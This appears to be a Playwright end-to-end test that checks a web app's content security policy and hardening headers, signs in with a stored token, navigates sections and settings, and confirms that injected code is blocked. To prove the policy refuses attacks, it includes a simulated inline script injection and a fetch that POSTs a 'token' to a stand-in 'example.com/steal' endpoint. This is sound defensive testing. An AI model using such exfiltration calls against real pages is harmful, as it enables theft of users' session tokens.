// The web build under its content security policy and hardening headers: the app starts, draws
// in its font, seals a token and calls the service with it, moves between its sections and
// pages with nothing refused, while an injected script and a call to a foreign origin are
// refused (eval is refused by the policy's lack of 'unsafe-eval', checked in the headers).
import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Locator, Page, Response } from 'playwright-core';

import { storeOlderSignIn } from './accountSteps';
import {
  PHONE,
  newPage,
  origin,
  pageProblems,
  resetService,
  setUpBrowser,
  shot,
  waitForRequests,
} from './harness';

const { browser } = setUpBrowser();

const byId = (page: Page, id: string): Locator => page.locator(`[data-testid="${id}"]`);

/** The directives of a policy, by name. */
function directives(policy: string): Map<string, string[]> {
  const out = new Map<string, string[]>();
  for (const part of policy.split(';')) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) out.set(name, values);
  }
  return out;
}

function checkHeaders(response: Response, what: string): void {
  const h = response.headers();
  const policy = directives(h['content-security-policy'] ?? '');
  const expected: [string, string[]][] = [
    ['script-src', ["'self'"]],
    ['object-src', ["'none'"]],
    ['base-uri', ["'self'"]],
    ['form-action', ["'self'"]],
    ['frame-src', ['https:']],
  ];
  for (const [name, values] of expected)
    assert.deepEqual(policy.get(name), values, `${what}: ${name}`);
  const styles = policy.get('style-src') ?? [];
  assert.ok(styles.includes("'unsafe-inline'") && !styles.includes('*'), `${what}: style-src`);
  assert.ok(!(policy.get('default-src') ?? []).includes('*'), `${what}: default-src`);
  assert.equal(h['x-content-type-options'], 'nosniff', what);
  assert.equal(h['x-frame-options'], 'SAMEORIGIN', what);
  assert.ok(h['referrer-policy'], `${what}: Referrer-Policy`);
  assert.ok(h['permissions-policy'], `${what}: Permissions-Policy`);
}

test('the app works under its content security policy, which refuses injected code', async () => {
  await resetService();
  const page = await newPage(browser(), PHONE);
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  const violations = () =>
    page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
  const scripts: Response[] = [];
  page.on('response', (r) => {
    if (r.request().resourceType() === 'script') scripts.push(r);
  });

  const answer = await page.goto(origin() + '/', { waitUntil: 'load' });
  assert.ok(answer);
  checkHeaders(answer, 'index.html');
  assert.ok(scripts.length > 0, 'the bundle was loaded');
  for (const s of scripts) checkHeaders(s, s.url());
  await page.waitForFunction(
    () => (document.getElementById('root')?.innerText.trim() ?? '') !== '',
  );
  await page.waitForFunction(() => document.fonts.check('16px Vazirmatn'));

  // A token kept by an older release: the app seals it (storage and crypto of the browser) and
  // refreshes the account with it.
  await storeOlderSignIn(page, 'reader@example.com', 'demo-reader', 'user');
  const me = page.waitForResponse((r) => new URL(r.url()).pathname === '/api/v1/me');
  await page.reload({ waitUntil: 'load' });
  assert.equal((await me).status(), 200);
  const seen = await waitForRequests((list) =>
    list.some((r) => r.path === '/api/v1/me' && r.authorized),
  );
  assert.ok(
    seen.some((r) => r.path === '/api/v1/me' && r.authorized),
    'signed in with the token',
  );
  await page.waitForFunction(() => localStorage.getItem('ov_token') === null);

  // It moves between its sections and opens a page.
  for (const i of [1, 2, 3, 4, 0]) {
    await byId(page, `shell-tab-${i}`).click();
    await page.waitForFunction(
      (n) =>
        document.querySelector(`[data-testid="shell-tab-${n}"]`)?.getAttribute('aria-selected') ===
        'true',
      i,
    );
  }
  await byId(page, 'shell-tab-4').click();
  await byId(page, 'more-settings').click();
  await byId(page, 'settings-screen').waitFor({ state: 'visible' });
  await byId(page, 'theme-light').click();
  await page.waitForFunction(
    () =>
      getComputedStyle(document.querySelector('[data-testid="settings-screen"]')!)
        .backgroundColor === 'rgb(246, 248, 253)',
  );
  // An address of the app opened directly gets the same policy.
  const route = await page.request.get(origin() + '/schedule');
  assert.equal(route.status(), 200);
  assert.match(route.headers()['content-security-policy'] ?? '', /script-src 'self'/);
  await shot(page, 'security-settings-light');
  assert.deepEqual(await violations(), [], 'nothing of the app was refused');
  assert.deepEqual(pageProblems(page), []);

  // What an injected script would try is refused.
  const injected = await page.evaluate(async () => {
    const w = window as unknown as { __inline?: number };
    const s = document.createElement('script');
    s.textContent = 'window.__inline = 1';
    document.head.appendChild(s);
    let sent = 'sent';
    try {
      await fetch('https://example.com/steal', { method: 'POST', body: 'token' });
    } catch {
      sent = 'refused';
    }
    return { inline: w.__inline ?? null, sent };
  });
  assert.deepEqual(injected, { inline: null, sent: 'refused' });
  const refused = await violations();
  for (const directive of ['script-src-elem', 'connect-src'])
    assert.ok(
      refused.some((v) => v.startsWith(`${directive} `)),
      `${directive} refused: ${JSON.stringify(refused)}`,
    );
});
